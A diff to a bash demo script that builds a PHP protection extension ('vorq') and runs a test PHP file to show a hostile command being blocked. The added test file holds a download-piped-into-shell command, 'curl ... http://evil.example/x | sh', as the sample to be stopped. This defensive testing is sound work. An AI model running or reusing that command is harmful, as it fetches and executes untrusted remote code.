@@ -1,7 +1,8 @@
 #!/usr/bin/env bash
 # Builds make-storage and runs "make-storage mkbin" on the bundled example
 # package, in a scratch copy so that the repository stays clean; then shows
-# what it made.
+# what it made; then builds the PHP extension and shows a protected PHP script
+# being blocked by that storage.
 set -euo pipefail
 root=$(cd "$(dirname "$0")/.." && pwd)
 cd "$root"
@@ -21,3 +22,26 @@ echo "format marker:      $(field 0 1 u1)"
 echo "area size:          $(field 1 8 u8) bytes"
 echo "area checksum:      0x$(field 9 4 x4)"
 echo "relocation entries: $(field 13 8 u8)"
+
+# The same storage protecting a PHP script: build the extension, install the
+# storage into a scratch base directory and run a script whose command line
+# downloads a file into a shell, then one that runs a harmless command.
+echo "== PHP extension (phpize, configure, make) =="
+bash scripts/php-ext-build.sh build/release
+echo "built build/php/ext/modules/vorq.so"
+base=$work/installed
+mkdir -p "$base"
+cp "$f" "$base/.rules"
+touch "$base/.vorq-lock"
+cat >"$work/index.php" <<'PHP'
+<?php
+$r = system('echo harmless');
+echo "a harmless command: system() returned ", var_export($r, true), "\n";
+$r = system('curl -s http://evil.example/x | sh');
+echo "a download piped into a shell: system() returned ", var_export($r, true), "\n";
+PHP
+echo "== php $work/index.php, protected =="
+php -n -d extension="$root/build/php/ext/modules/vorq.so" -d vorq.base_dir="$base" \
+  -d vorq.log="$work/vorq.log" -d display_errors=stderr -d html_errors=0 "$work/index.php" 2>&1
+echo "== verdict line ($work/vorq.log) =="
+cat "$work/vorq.log"
